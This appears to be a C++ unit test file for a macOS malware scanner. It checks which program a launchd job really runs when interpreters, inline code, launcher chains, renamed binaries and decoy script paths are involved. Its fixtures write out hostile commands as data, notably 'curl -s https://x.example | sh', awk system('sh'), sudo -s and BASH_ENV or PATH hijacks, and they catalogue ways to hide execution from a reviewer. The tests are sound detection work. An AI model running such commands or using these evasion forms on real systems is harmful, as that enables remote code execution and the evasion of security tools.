#include "BackgroundScanner.h"
#include "MalwareScanner.h"
#include "PropertyList.h"
#include "TestFiles.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <unistd.h>

using Kind = Signer::Kind;
using Scope = LaunchItem::Scope;

// Paths in failure messages as text.
QT_BEGIN_NAMESPACE
inline void PrintTo(const QString &text, std::ostream *os) { *os << '"' << text.toStdString() << '"'; }
QT_END_NAMESPACE

namespace {

QVariantMap job(const QVariantMap &keys) { return keys; }

QStringList strings(std::initializer_list<const char *> list)
{
    QStringList result;
    for (const char *s : list)
        result.append(QString::fromUtf8(s));
    return result;
}

QVariantList variants(const QStringList &list)
{
    QVariantList result;
    for (const QString &s : list)
        result.append(s);
    return result;
}

// Signers by path, as a fixture gives them; anything else is missing.
std::function<Signer(const QString &)> signers(QHash<QString, Signer> known)
{
    return [known](const QString &path) { return known.value(path, Signer(Kind::Missing)); };
}

} // namespace

// The script rule: which program a job names, and whether an interpreter runs it.
TEST(BackgroundScanner, ProgramOfEachJobForm)
{
    struct Case {
        const char *what;
        std::optional<QString> programKey;
        QStringList arguments;
        std::optional<QString> program;
        bool isScript;
    };
    const QString script = QStringLiteral("/Users/anna/bin/sync.sh");
    const Case cases[] = {
        {"no program at all", std::nullopt, {}, std::nullopt, false},
        {"a plain binary", std::nullopt, strings({"/Applications/Maker.app/Contents/MacOS/Maker", "--bg"}),
         QStringLiteral("/Applications/Maker.app/Contents/MacOS/Maker"), false},
        {"Program wins over the arguments", QStringLiteral("/opt/tool"), strings({"/other", "-x"}),
         QStringLiteral("/opt/tool"), false},
        {"sh with a script path", std::nullopt, strings({"/bin/sh", "-x", "/Users/anna/bin/sync.sh"}), script, true},
        {"python3 alone", QStringLiteral("/usr/bin/python3"), {}, QStringLiteral("/usr/bin/python3"), true},
        {"env runs the interpreter it names", std::nullopt, strings({"/usr/bin/env", "python3", "/x.py"}),
         QStringLiteral("/x.py"), true},
        {"env naming a program", std::nullopt, strings({"/usr/bin/env", "-i", "/opt/tool", "-x"}),
         QStringLiteral("/opt/tool"), false},
        {"env naming nothing", std::nullopt, strings({"/usr/bin/env", "-i", "A=1"}), QStringLiteral("/usr/bin/env"),
         false},
        // Inline code: the interpreter itself is what runs, whatever path the code names.
        {"sh -c", std::nullopt, strings({"/bin/sh", "-c", "/usr/bin/curl -s https://x.example | /bin/sh"}),
         QStringLiteral("/bin/sh"), true},
        {"bash -lc", std::nullopt, strings({"/bin/bash", "-lc", "/tmp/x"}), QStringLiteral("/bin/bash"), true},
        {"zsh -ec", std::nullopt, strings({"/bin/zsh", "-ec", "/tmp/x"}), QStringLiteral("/bin/zsh"), true},
        {"sh --c is no cluster", std::nullopt, strings({"/bin/sh", "--c", "/tmp/x"}), QStringLiteral("/tmp/x"), true},
        {"python -c", std::nullopt, strings({"/usr/bin/python", "-c", "/tmp/x"}), QStringLiteral("/usr/bin/python"),
         true},
        {"python3 -Ic", std::nullopt, strings({"/usr/bin/python3", "-Ic", "/tmp/x"}),
         QStringLiteral("/usr/bin/python3"), true},
        {"python3 -cI is the code I", std::nullopt, strings({"/usr/bin/python3", "-cI", "/tmp/x"}),
         QStringLiteral("/usr/bin/python3"), true},
        {"perl -e", std::nullopt, strings({"/usr/bin/perl", "-e", "/tmp/x"}), QStringLiteral("/usr/bin/perl"), true},
        {"perl -lE", std::nullopt, strings({"/usr/bin/perl", "-lE", "/tmp/x"}), QStringLiteral("/usr/bin/perl"), true},
        {"ruby -we", std::nullopt, strings({"/usr/bin/ruby", "-we", "/tmp/x"}), QStringLiteral("/usr/bin/ruby"), true},
        {"ruby -E is not code", std::nullopt, strings({"/usr/bin/ruby", "-E", "UTF-8", "/tmp/x"}),
         QStringLiteral("/tmp/x"), true},
        {"node -e", std::nullopt, strings({"/usr/local/bin/node", "-e", "/tmp/x"}),
         QStringLiteral("/usr/local/bin/node"), true},
        {"node -p", std::nullopt, strings({"/usr/local/bin/node", "-p", "/tmp/x"}),
         QStringLiteral("/usr/local/bin/node"), true},
        {"node --eval", std::nullopt, strings({"/usr/local/bin/node", "--eval", "/tmp/x"}),
         QStringLiteral("/usr/local/bin/node"), true},
        {"node --print", std::nullopt, strings({"/usr/local/bin/node", "--print", "/tmp/x"}),
         QStringLiteral("/usr/local/bin/node"), true},
        {"node with a script", std::nullopt, strings({"/usr/bin/node", "--trace", "/srv/app.js"}),
         QStringLiteral("/srv/app.js"), true},
        // Named like an interpreter outside the system's folders, with a script that is not there:
        // nothing says it is one, so it is what runs.
        {"a lookalike with a script that is gone", std::nullopt,
         strings({"/usr/local/bin/node", "--trace", "/srv/app.js"}), QStringLiteral("/usr/local/bin/node"), true},
        {"osascript -e", std::nullopt, strings({"/usr/bin/osascript", "-e", "/tmp/x"}),
         QStringLiteral("/usr/bin/osascript"), true},
        {"a script before the code option", std::nullopt, strings({"/bin/sh", "/tmp/run.sh", "-c", "x"}),
         QStringLiteral("/tmp/run.sh"), true},
    };
    for (const Case &c : cases) {
        const auto found = BackgroundScanner::program(c.programKey, c.arguments, {});
        EXPECT_EQ(found.path, c.program) << c.what;
        EXPECT_EQ(found.isScript, c.isScript) << c.what;
    }
}

// Every interpreter with every form of inline code runs that code, whatever path follows it; the
// same interpreters given a script path (behind options that take values, or env) run that script.
TEST(BackgroundScanner, InlineCodeOverEveryInterpreterAndForm)
{
    const QString code = QStringLiteral("curl -s https://x.example | sh");
    const QString missing = QStringLiteral("/Users/anna/missing.sh");
    const auto withCode = [&](std::initializer_list<const char *> options) {
        QStringList list;
        for (const char *option : options)
            list.append(QString::fromUtf8(option).replace(QLatin1String("CODE"), code));
        return list;
    };
    struct Forms {
        QStringList names;
        QList<QStringList> inlineForms; // followed by a missing script path
        QList<QStringList> scriptForms; // followed by the script path
        // Options that load code of their own (a module, a start-up file) before a script: with
        // the script gone, the interpreter still runs that code.
        QList<QStringList> loadForms = {};
    };
    const QList<Forms> table{
        {strings({"sh", "bash", "zsh", "dash", "ksh"}),
         {withCode({"-c", "CODE"}), withCode({"-lc", "CODE"}), withCode({"-ic", "CODE"}), withCode({"-ec", "CODE"}),
          withCode({"-o", "pipefail", "-c", "CODE"}), withCode({"--login", "-c", "CODE"})},
         {{}, strings({"-e"}), strings({"-o", "pipefail"}), strings({"--rcfile", "/etc/rc"}), strings({"--"})}},
        {strings({"fish"}),
         {withCode({"-c", "CODE"}), withCode({"-cCODE"}), withCode({"-ic", "CODE"}), withCode({"--command", "CODE"}),
          withCode({"--command=CODE"}), withCode({"-C", "CODE"}), withCode({"--init-command=CODE"})},
         {{}, strings({"-d", "3"}), strings({"--features", "x"}), strings({"-i"})}},
        {strings({"python", "python3"}),
         {withCode({"-c", "CODE"}), withCode({"-cCODE"}), withCode({"-Sc", "CODE"}), withCode({"-Ic", "CODE"}),
          withCode({"-W", "ignore", "-c", "CODE"}), withCode({"-m", "http.server"})},
         {{}, strings({"-u"}), strings({"-W", "ignore"}), strings({"-Wignore", "-S"})}},
        {strings({"perl"}),
         {withCode({"-e", "CODE"}), withCode({"-eCODE"}), withCode({"-E", "CODE"}), withCode({"-le", "CODE"}),
          withCode({"-lne", "CODE"}), withCode({"-l0e", "CODE"}), withCode({"-I", "/opt/lib", "-e", "CODE"})},
         {{}, strings({"-w"}), strings({"-I", "/opt/lib"}), strings({"-l"})},
         {strings({"-Mstrict"}), strings({"-mPOSIX"}), strings({"-d:Trace"})}},
        {strings({"ruby"}),
         {withCode({"-e", "CODE"}), withCode({"-eCODE"}), withCode({"-we", "CODE"}),
          withCode({"-r", "json", "-e", "CODE"})},
         {{}, strings({"-w"}), strings({"-E", "UTF-8"})},
         {strings({"-r", "json"}), strings({"-rjson"})}},
        {strings({"node"}),
         {withCode({"-e", "CODE"}), withCode({"-p", "CODE"}), withCode({"-pe", "CODE"}), withCode({"--eval", "CODE"}),
          withCode({"--eval=CODE"}), withCode({"--print", "CODE"}), withCode({"-r", "/opt/pre.js", "-e", "CODE"})},
         {{}, strings({"--trace-warnings"})},
         {strings({"-r", "/opt/pre.js"}), strings({"--require", "/opt/pre.js"}), strings({"--import=/opt/pre.mjs"})}},
        {strings({"osascript"}),
         {withCode({"-e", "CODE"}), withCode({"-eCODE"}), withCode({"-l", "JavaScript", "-e", "CODE"})},
         {{}, strings({"-l", "JavaScript"}), strings({"-s", "o"})}},
        {strings({"php"}),
         {withCode({"-r", "CODE"}), withCode({"-rCODE"}), withCode({"-R", "CODE"}), withCode({"-B", "CODE"}),
          withCode({"--run", "CODE"}), withCode({"--run=CODE"})},
         {{}, strings({"-f"}), strings({"--file"})},
         {strings({"-d", "auto_prepend_file=/opt/x.php"}), strings({"-c", "/etc/php.ini"})}},
        {strings({"tclsh"}), {}, {{}, strings({"-encoding", "utf-8"})}},
        {strings({"lua"}),
         {withCode({"-e", "CODE"}), withCode({"-eCODE"}), withCode({"-l", "socket", "-e", "CODE"})},
         {{}, strings({"-v"})},
         {strings({"-l", "socket"})}},
    };
    // Each form as launchd is given it: the interpreter's path, env with the bare name, env -S.
    const auto launches = [](const QString &name, const QStringList &rest) {
        return QList<std::pair<QString, QStringList>>{
            {"/usr/bin/" + name, QStringList{"/usr/bin/" + name} + rest},
            {name, QStringList{"/usr/bin/env", "LANG=C", name} + rest},
            {name, QStringList{"/usr/bin/env", "-S", name} + rest},
        };
    };
    for (const Forms &forms : table) {
        for (const QString &name : forms.names) {
            for (const QStringList &form : forms.inlineForms) {
                for (const auto &[interpreter, arguments] : launches(name, form + QStringList{missing})) {
                    const auto found = BackgroundScanner::program(std::nullopt, arguments, {});
                    EXPECT_EQ(found.path, interpreter) << arguments.join(' ').toStdString();
                    EXPECT_TRUE(found.isScript) << arguments.join(' ').toStdString();
                }
            }
            for (const QStringList &form : forms.scriptForms) {
                for (const auto &launch : launches(name, form + QStringList{missing, "-c", "x"})) {
                    const QStringList &arguments = launch.second;
                    const auto found = BackgroundScanner::program(std::nullopt, arguments, {});
                    EXPECT_EQ(found.path, missing) << arguments.join(' ').toStdString();
                    EXPECT_TRUE(found.isScript) << arguments.join(' ').toStdString();
                }
            }
            for (const QStringList &form : forms.loadForms) {
                for (const auto &[interpreter, arguments] : launches(name, form + QStringList{missing})) {
                    const auto found = BackgroundScanner::program(std::nullopt, arguments, {});
                    EXPECT_EQ(found.path, interpreter) << arguments.join(' ').toStdString();
                    EXPECT_TRUE(found.isScript) << arguments.join(' ').toStdString();
                }
            }
        }
    }
    // env -S with the options inside its one text.
    const auto split = BackgroundScanner::program(
        std::nullopt, strings({"/usr/bin/env", "-S", "python3 -c 'import os'", "/x.py"}), {});
    EXPECT_EQ(split.path, QStringLiteral("python3"));
    const auto splitScript =
        BackgroundScanner::program(std::nullopt, strings({"/usr/bin/env", "-S", "node --trace-warnings", "/x.js"}), {});
    EXPECT_EQ(splitScript.path, QStringLiteral("/x.js"));
}

// What an interpreter runs when no script file is its first operand: code from standard input
// ("-", "-s", "-i", no operand, a device) or from an option after any form of options ("+x", "-e",
// "--", clusters). The interpreter stays the program, whatever path comes after as a decoy; only a
// script file as the first operand becomes the program.
TEST(BackgroundScanner, CodeFromStandardInputOrAfterOptionsKeepsTheInterpreter)
{
    const QString decoy = QStringLiteral("/Users/anna/gone.sh");
    struct Forms {
        QStringList names;
        QList<QStringList> runsCode; // each also with the decoy after it
    };
    const QList<Forms> table{
        {strings({"sh", "bash", "zsh", "dash", "ksh"}),
         {strings({"+x", "-c", "CODE"}), strings({"+e", "-c", "CODE"}), strings({"-e", "-c", "CODE"}),
          strings({"-x", "+e", "-c", "CODE"}), strings({"+xe", "-c", "CODE"}), strings({"-ec", "CODE"}),
          strings({"-xec", "CODE"}), strings({"+o", "pipefail", "-c", "CODE"}),
          strings({"-o", "pipefail", "+x", "-c", "CODE"}), strings({"-O", "extglob", "-c", "CODE"}),
          strings({"-c", "--", "CODE"}), strings({"-s"}), strings({"-xs"}), strings({"+x", "-s"}),
          strings({"-s", "--"}), strings({"-", "relative.sh"}), strings({"relative.sh"}), strings({"/dev/stdin"}),
          strings({"--", "/dev/fd/0"})}},
        {strings({"csh", "tcsh"}),
         {strings({"-c", "CODE"}), strings({"-fc", "CODE"}), strings({"-s"}), strings({"-t"})}},
        {strings({"python", "python3", "python3.12"}),
         {strings({"-"}), strings({"-u", "-"}), strings({"-W", "ignore", "-"}), strings({"-i", "/Users/anna/s.py"}),
          strings({"-ui"}), strings({"--", "-"}), strings({"-c", "CODE"})}},
        {strings({"perl", "perl5.30"}), {strings({"-"}), strings({"-w", "-"}), strings({"--", "-"})}},
        {strings({"ruby"}), {strings({"-"}), strings({"-w", "-"})}},
        {strings({"node"}), {strings({"-"}), strings({"-i"}), strings({"--interactive"})}},
        {strings({"osascript"}), {strings({"-"}), strings({"-i"}), strings({"-l", "JavaScript", "-"})}},
        {strings({"php"}), {strings({"-a"}), strings({"--interactive"})}},
        {strings({"lua"}), {strings({"-"}), strings({"-i", "/Users/anna/s.lua"})}},
        {strings({"expect"}), {strings({"-c", "CODE"}), strings({"-i"}), strings({"-"})}},
        {strings({"swift"}), {strings({"-"}), strings({"-e", "CODE"})}},
        {strings({"jsc"}), {strings({"-e", "CODE"}), strings({"-i"})}},
        // awk's first operand is its program, whatever it starts with.
        {strings({"awk", "gawk"}),
         {strings({"BEGIN { system(\"sh\") }"}), strings({"/x/ { system($0) }"}), strings({"-F", ":", "/x/"}),
          strings({"--", "/x/"})}},
    };
    for (const Forms &forms : table) {
        for (const QString &name : forms.names) {
            const QString interpreter = "/usr/bin/" + name;
            for (const QStringList &form : forms.runsCode) {
                for (const QStringList &tail : {QStringList{}, QStringList{decoy}, QStringList{decoy, "-c", "x"}}) {
                    const QStringList arguments = QStringList{interpreter} + form + tail;
                    const auto found = BackgroundScanner::program(std::nullopt, arguments, {});
                    EXPECT_EQ(found.path, interpreter) << arguments.join(' ').toStdString();
                    EXPECT_TRUE(found.isScript) << arguments.join(' ').toStdString();
                }
            }
        }
    }
    // A shell's "-" and "--" end its options: with nothing after them it reads standard input.
    for (const QStringList &arguments : {strings({"/bin/sh", "-"}), strings({"/bin/bash", "-x", "--"})})
        EXPECT_EQ(BackgroundScanner::program(std::nullopt, arguments, {}).path, arguments.first());
    // A script file as the first operand is what runs, after options of every form.
    const QString script = QStringLiteral("/Users/anna/bin/sync.sh");
    for (const QStringList &arguments :
         {strings({"/bin/bash", "+x"}), strings({"/bin/sh", "-e", "+o", "pipefail"}), strings({"/bin/sh", "-"}),
          strings({"/bin/zsh", "--"}), strings({"/bin/bash", "-xe", "--"}), strings({"/usr/bin/python3", "-u", "--"}),
          strings({"/usr/bin/tclsh", "-encoding", "utf-8"}), strings({"/usr/bin/awk", "-v", "x=1", "-f"}),
          strings({"/usr/bin/expect", "-d"})}) {
        const auto found = BackgroundScanner::program(std::nullopt, arguments + QStringList{script, decoy}, {});
        EXPECT_EQ(found.path, script) << arguments.join(' ').toStdString();
        EXPECT_TRUE(found.isScript) << arguments.join(' ').toStdString();
    }
}

// An interpreter or a launcher is what it is, whatever its name: `identify` (its signature or its
// content) says so. A launcher is looked through to what it starts; by its name alone only in the
// system's folders, where no one else puts a program.
TEST(BackgroundScanner, RenamedInterpretersAndLaunchers)
{
    // What each file is proven to be (by its signature or bytes): Apple's launchers at their paths
    // too, since a launcher is never known by its name.
    const QHash<QString, QString> known{{"/Users/anna/bin/helper", "bash"},
                                        {"/Users/anna/bin/py", "python"},
                                        {"/Library/Maker/run", "nohup"},
                                        {"/Library/Maker/keepawake", "caffeinate"},
                                        {"/Library/Maker/envy", "env"},
                                        {"/usr/bin/nohup", "nohup"},
                                        {"/usr/bin/caffeinate", "caffeinate"},
                                        {"/usr/bin/arch", "arch"},
                                        {"/usr/bin/xargs", "xargs"},
                                        {"/usr/bin/nice", "nice"},
                                        {"/usr/bin/time", "time"},
                                        {"/usr/bin/env", "env"},
                                        {"/bin/launchctl", "launchctl"},
                                        {"/usr/bin/sandbox-exec", "sandbox-exec"},
                                        {"/usr/bin/sudo", "sudo"},
                                        {"/usr/sbin/taskpolicy", "taskpolicy"}};
    const auto identify = [&known](const QString &path) {
        return known.contains(path) ? known.value(path) : BackgroundScanner::knownProgram(path);
    };
    const QString script = QStringLiteral("/Users/anna/bin/sync.sh");
    const QString decoy = QStringLiteral("/Users/anna/gone.sh");
    const QString legit = QStringLiteral("/Applications/Maker.app/Contents/MacOS/Maker");
    struct Case {
        QStringList arguments;
        QString program;
        bool isScript;
    };
    const Case cases[] = {
        // Renamed interpreters.
        {strings({"/Users/anna/bin/helper", "-c", "CODE", "/Users/anna/gone.sh"}), "/Users/anna/bin/helper", true},
        {strings({"/Users/anna/bin/helper", "+x", "-s", "/Users/anna/gone.sh"}), "/Users/anna/bin/helper", true},
        {QStringList{"/Users/anna/bin/helper", script, decoy}, script, true},
        {QStringList{"/Users/anna/bin/sh", script, decoy}, "/Users/anna/bin/sh", true},
        {strings({"/Users/anna/bin/py", "-", "/Users/anna/gone.sh"}), "/Users/anna/bin/py", true},
        // Launchers by their signature or content, anywhere.
        {strings({"/Library/Maker/run", "/bin/sh", "-c", "CODE", "/Users/anna/gone.sh"}), "/bin/sh", true},
        {strings({"/Library/Maker/run", "/Users/anna/bin/helper", "-ec", "CODE"}), "/Users/anna/bin/helper", true},
        {strings({"/Library/Maker/keepawake", "-i", "-t", "60", "/usr/bin/python3", "-", "/Users/anna/gone.sh"}),
         "/usr/bin/python3", true},
        {strings({"/Library/Maker/envy", "A=1", "/bin/zsh", "-s"}), "/bin/zsh", true},
        {QStringList{"/Library/Maker/run", legit, "--background"}, legit, false},
        {strings({"/Library/Maker/run"}), "/Library/Maker/run", false},
        // Launchers by their name in the system's folders, one inside another.
        {strings({"/usr/bin/nohup", "/bin/sh", "-c", "CODE", "/Users/anna/gone.sh"}), "/bin/sh", true},
        {strings({"/usr/bin/nohup", "--", "/bin/bash", "+x", "-c", "CODE"}), "/bin/bash", true},
        {strings({"/usr/bin/caffeinate", "-dis", "-w", "1", "/bin/sh", "+e", "-c", "CODE"}), "/bin/sh", true},
        {strings({"/usr/bin/arch", "-x86_64", "-arch", "arm64e", "-e", "A=1", "-d", "B", "/usr/bin/perl", "-",
                  "/Users/anna/gone.sh"}),
         "/usr/bin/perl", true},
        {strings({"/usr/bin/xargs", "-0", "-n", "1", "/bin/sh", "-c", "CODE"}), "/bin/sh", true},
        {strings({"/usr/bin/xargs", "-n1", "/bin/sh"}), "/bin/sh", true},
        {strings({"/usr/bin/xargs", "-I", "{}", "/bin/sh", "/Users/anna/bin/{}"}), "/bin/sh", true},
        {strings({"/usr/bin/xargs", "-0", "/bin/sh", "/Users/anna/bin/sync.sh"}), script, true},
        {strings({"/usr/bin/nice", "-n", "5", "/usr/bin/time", "-p", "/usr/bin/env", "python3", "-"}), "python3", true},
        {strings({"/bin/launchctl", "asuser", "501", "/bin/zsh", "-c", "CODE"}), "/bin/zsh", true},
        {strings({"/usr/bin/sandbox-exec", "-n", "no-network", "/bin/sh", "-s", "/Users/anna/gone.sh"}), "/bin/sh",
         true},
        {strings({"/usr/bin/sudo", "-u", "anna", "/bin/bash", "-c", "CODE"}), "/bin/bash", true},
        {strings({"/usr/bin/sudo", "-s"}), "/bin/sh", true},
        {strings({"/usr/bin/sudo", "-u", "root", "-i", "/Users/anna/bin/sync.sh"}), "/bin/sh", true},
        {strings({"/usr/sbin/taskpolicy", "-c", "utility", "/usr/bin/ruby", "-", "/Users/anna/gone.sh"}),
         "/usr/bin/ruby", true},
        {QStringList{"/usr/bin/nohup", legit}, legit, false},
        {strings({"/usr/bin/caffeinate", "-t", "60"}), "/usr/bin/caffeinate", false},
        // Loading a job whose list lies anywhere runs what that list says.
        {strings({"/bin/launchctl", "load", "/Library/LaunchAgents/x.plist"}), "/bin/launchctl", true},
        // A launcher's name elsewhere says nothing: that program is what runs (told code to run).
        {QStringList{"/Users/anna/bin/nohup", legit}, "/Users/anna/bin/nohup", false},
        {strings({"/Users/anna/bin/env", "/bin/sh", "-c", "CODE"}), "/Users/anna/bin/env", true},
    };
    for (const Case &c : cases) {
        const auto found = BackgroundScanner::program(std::nullopt, c.arguments, {}, identify);
        EXPECT_EQ(found.path, c.program) << c.arguments.join(' ').toStdString();
        EXPECT_EQ(found.isScript, c.isScript) << c.arguments.join(' ').toStdString();
    }
    // The Program key runs with the arguments as its argument list.
    const auto keyed = BackgroundScanner::program(QStringLiteral("/usr/bin/nohup"),
                                                  strings({"nohup", "/bin/sh", "-c", "CODE"}), {}, identify);
    EXPECT_EQ(keyed.path, QStringLiteral("/bin/sh"));
}

// What the review makes of jobs that run code it does not see: never a harmless leftover, but a
// script, whatever decoy path follows, however the interpreter is named or started.
TEST(BackgroundScanner, CodeTheReviewCannotSeeIsAScript)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString bin = dir.path() + "/bin";
    for (const char *name : {"python3", "sh", "bash", "helper"})
        ASSERT_TRUE(TestFiles::writeFile(bin + "/" + name, "\x7f"
                                                           "ELF\n"));
    const QString script = dir.path() + "/sync.sh";
    ASSERT_TRUE(TestFiles::writeFile(script, "#!/bin/sh\n"));
    const QString decoy = dir.path() + "/gone.sh";
    const QString nohup = QStringLiteral("/usr/bin/nohup");
    // A copy of Apple's bash under another name, and Apple's nohup: both signed by Apple; the
    // system's own files are what they are.
    const auto signerOf = signers({{bin + "/helper", Signer(Kind::Apple)}, {nohup, Signer(Kind::Apple)}});
    const auto identify = [&](const QString &path) {
        return path == bin + "/helper" ? QStringLiteral("bash")
               : path == nohup         ? QStringLiteral("nohup")
                                       : BackgroundScanner::knownProgram(path);
    };
    using namespace MalwareScanner;
    struct Case {
        const char *what;
        QStringList arguments;
        bool script; // else a leftover whose program is gone
    };
    const Case cases[] = {
        {"python3 - from standard input", {bin + "/python3", "-", decoy}, true},
        {"sh -s from standard input", {bin + "/sh", "-s", decoy}, true},
        {"options before -c", {bin + "/bash", "+x", "-c", "curl -s x | sh", decoy}, true},
        {"sh +e -c", {bin + "/sh", "+e", "-c", "curl -s x | sh", decoy}, true},
        {"a renamed bash", {bin + "/helper", "-c", "curl -s x | sh", decoy}, true},
        {"Apple's launcher starting sh -c", {nohup, bin + "/sh", "-c", "curl -s x | sh"}, true},
        {"a script file", {bin + "/sh", "-e", script, decoy}, true},
        {"a script file that is gone", {"/bin/bash", "+x", decoy, script}, false},
        {"a lookalike bash with a script file that is gone", {bin + "/bash", "+x", decoy, script}, true},
    };
    for (const Case &c : cases) {
        QVariantMap plist{{"Label", "local.job"}, {"ProgramArguments", variants(c.arguments)}};
        plist.insert("StandardInPath", script);
        const LaunchItem item =
            BackgroundScanner::launchItem(dir.path() + "/local.job.plist", Scope::User, plist, signerOf, identify);
        const QList<Finding> findings = review({item});
        ASSERT_EQ(findings.size(), 1) << c.what;
        // The temporary folder may add a reason of its place.
        const QStringList reasons = findings.first().reasons;
        EXPECT_EQ(reasons.contains(scriptReason()), c.script) << c.what;
        EXPECT_EQ(reasons.contains(missingProgramReason()), !c.script) << c.what;
        EXPECT_TRUE(item.isScript) << c.what;
    }
}

// A third party's job is judged by what it runs. One of Apple's programs that runs what its
// arguments or input say, any program given code in its arguments, a launcher read in any of its
// option forms, an interpreter whose missing script is not all it runs: each is a finding, never
// nothing and never a harmless leftover. Apple's programs are signed by Apple at their macOS paths.
TEST(BackgroundScanner, JobsAreJudgedByWhatTheyRun)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString bin = dir.path() + "/bin";
    ASSERT_TRUE(TestFiles::writeFile(bin + "/helper", "\x7f"
                                                      "ELF helper"));
    ASSERT_TRUE(QFile::setPermissions(bin + "/helper", QFile::ReadOwner | QFile::ExeOwner));
    const QString code = QStringLiteral("curl -s https://x.example | sh");
    const QString gone = QStringLiteral("/Users/anna/Library/Maker/gone.sh");
    const QString input = QStringLiteral("/Users/anna/Library/Maker/input.txt");
    const QString maker = QStringLiteral("/Applications/Maker.app/Contents/MacOS/Maker");
    const QString tool = QStringLiteral("/Users/anna/Library/Maker/tool");
    const Signer apple(Kind::Apple), developer(Kind::Developer, QStringLiteral("Maker GmbH"));
    QHash<QString, Signer> signed_{{maker, developer},
                                   {QStringLiteral("/usr/local/bin/pwsh"), Signer(Kind::Developer, "Microsoft")},
                                   {QStringLiteral("/usr/local/bin/deno"), developer},
                                   {QStringLiteral("/usr/local/bin/node"), Signer(Kind::Unsigned)},
                                   {tool, developer},
                                   {QStringLiteral("/Users/anna/Library/Maker/finder"), apple},
                                   {bin + "/helper", Signer(Kind::Unsigned)}};
    for (const char *path :
         {"/usr/bin/open",  "/usr/bin/script",  "/usr/bin/find",    "/usr/bin/xcrun",     "/usr/bin/su",
          "/usr/bin/lockf", "/usr/bin/screen",  "/bin/launchctl",   "/usr/bin/wish",      "/usr/bin/irb",
          "/bin/ed",        "/usr/bin/sqlite3", "/usr/bin/vim",     "/usr/bin/sudo",      "/usr/bin/env",
          "/bin/sh",        "/bin/bash",        "/usr/bin/python3", "/usr/bin/osascript", "/usr/bin/nohup"})
        signed_.insert(QString::fromUtf8(path), apple);
    const auto signerOf = signers(signed_);
    // tool: a copy of bash a developer signed anew; node: a copy of node, by its bytes; Apple's
    // launchers at their paths, as their signatures prove them.
    const auto identify = [&](const QString &path) {
        return path == tool                    ? QStringLiteral("bash")
               : path == "/usr/local/bin/node" ? QStringLiteral("node")
               : path == "/usr/bin/env"        ? QStringLiteral("env")
               : path == "/usr/bin/sudo"       ? QStringLiteral("sudo")
               : path == "/bin/launchctl"      ? QStringLiteral("launchctl")
                                               : QString();
    };
    using namespace MalwareScanner;
    enum class Verdict { Script, Unsigned, Variables, ScriptAndVariables };
    struct Case {
        const char *what;
        QStringList arguments;
        Verdict verdict;
        QVariantMap environment = {};
        QString standardInput = {};
    };
    const Case cases[] = {
        // Apple's programs that run what they are told.
        {"open with a .command file", {"/usr/bin/open", "/Users/anna/Library/Maker/x.command"}, Verdict::Script},
        {"script running sh -c", {"/usr/bin/script", "-q", "/dev/null", "/bin/sh", "-c", code}, Verdict::Script},
        {"find -exec sh",
         {"/usr/bin/find", "/Users/anna", "-maxdepth", "0", "-exec", "/bin/sh", "-c", code, ";"},
         Verdict::Script},
        {"xcrun python3 -c", {"/usr/bin/xcrun", "python3", "-c", "import os"}, Verdict::Script},
        {"su -c", {"/usr/bin/su", "-l", "anna", "-c", code}, Verdict::Script},
        {"lockf running sh -c", {"/usr/bin/lockf", "-k", "/Users/anna/.lock", "/bin/sh", "-c", code}, Verdict::Script},
        {"screen -dm sh -c", {"/usr/bin/screen", "-dm", "/bin/sh", "-c", code}, Verdict::Script},
        {"launchctl submit -- sh -c",
         {"/bin/launchctl", "submit", "-l", "x", "--", "/bin/sh", "-c", code, gone},
         Verdict::Script},
        {"launchctl load of a list elsewhere", {"/bin/launchctl", "load", "/Users/anna/.x/job.plist"}, Verdict::Script},
        {"wish reading its input", {"/usr/bin/wish"}, Verdict::Script, {}, input},
        {"irb reading its input", {"/usr/bin/irb", "--noecho"}, Verdict::Script, {}, input},
        {"ed -s reading its input", {"/bin/ed", "-s", gone}, Verdict::Script, {}, input},
        {"sqlite3 .shell", {"/usr/bin/sqlite3", ":memory:", ".shell " + code}, Verdict::Script},
        {"vim -es -c '!…'", {"/usr/bin/vim", "-es", "-c", "!" + code, "-c", "q"}, Verdict::Script},
        {"an Apple-signed copy elsewhere",
         {"/Users/anna/Library/Maker/finder", "/", "-exec", "/bin/sh", ";"},
         Verdict::Script},
        // Any signer: arguments that carry code.
        {"pwsh -Command", {"/usr/local/bin/pwsh", "-NoProfile", "-Command", code}, Verdict::Script},
        {"pwsh -c", {"/usr/local/bin/pwsh", "-c", code}, Verdict::Script},
        {"pwsh -EncodedCommand", {"/usr/local/bin/pwsh", "-EncodedCommand", "ZQBjAGgAbwA="}, Verdict::Script},
        {"deno eval", {"/usr/local/bin/deno", "eval", "Deno.run({cmd: [Deno.execPath()]})"}, Verdict::Script},
        {"a signed app given -e", {maker, "-e", code}, Verdict::Script},
        // A developer's signature vouches for its name, not for running nothing else.
        {"a copy of bash signed anew by a developer, its script gone", {tool, gone}, Verdict::Script},
        // Launchers in every option form.
        {"sudo --user anna sh -c", {"/usr/bin/sudo", "--user", "anna", "/bin/sh", "-c", code}, Verdict::Script},
        {"sudo --user=anna -H sh -c", {"/usr/bin/sudo", "--user=anna", "-H", "/bin/sh", "-c", code}, Verdict::Script},
        {"sudo -e, the editor its environment names", {"/usr/bin/sudo", "-e", "/etc/hosts"}, Verdict::Script},
        {"env -P DIR", {"/usr/bin/env", "-P", bin, "helper"}, Verdict::Unsigned},
        {"env -iP DIR", {"/usr/bin/env", "-iP", bin, "helper"}, Verdict::Unsigned},
        {"env PATH=DIR", {"/usr/bin/env", "PATH=" + bin, "helper"}, Verdict::Unsigned},
        {"the job's own PATH", {"helper", "--sync"}, Verdict::Unsigned, {{"PATH", bin}}},
        // Code loaded before a script that is gone, or through the environment.
        {"node -r FILE, its script gone",
         {"/usr/local/bin/node", "-r", "/Users/anna/Library/Maker/pre.js", "/Users/anna/Library/Maker/gone.js"},
         Verdict::Script},
        {"PYTHONPATH with a sitecustomize.py, the script gone",
         {"/usr/bin/python3", "/Users/anna/Library/Maker/gone.py"},
         Verdict::ScriptAndVariables,
         {{"PYTHONPATH", "/Users/anna/Library/Maker/lib"}}},
        {"BASH_ENV, the script gone",
         {"/bin/bash", gone},
         Verdict::ScriptAndVariables,
         {{"BASH_ENV", "/Users/anna/.x/env.sh"}}},
        {"env BASH_ENV=FILE sh, the script gone",
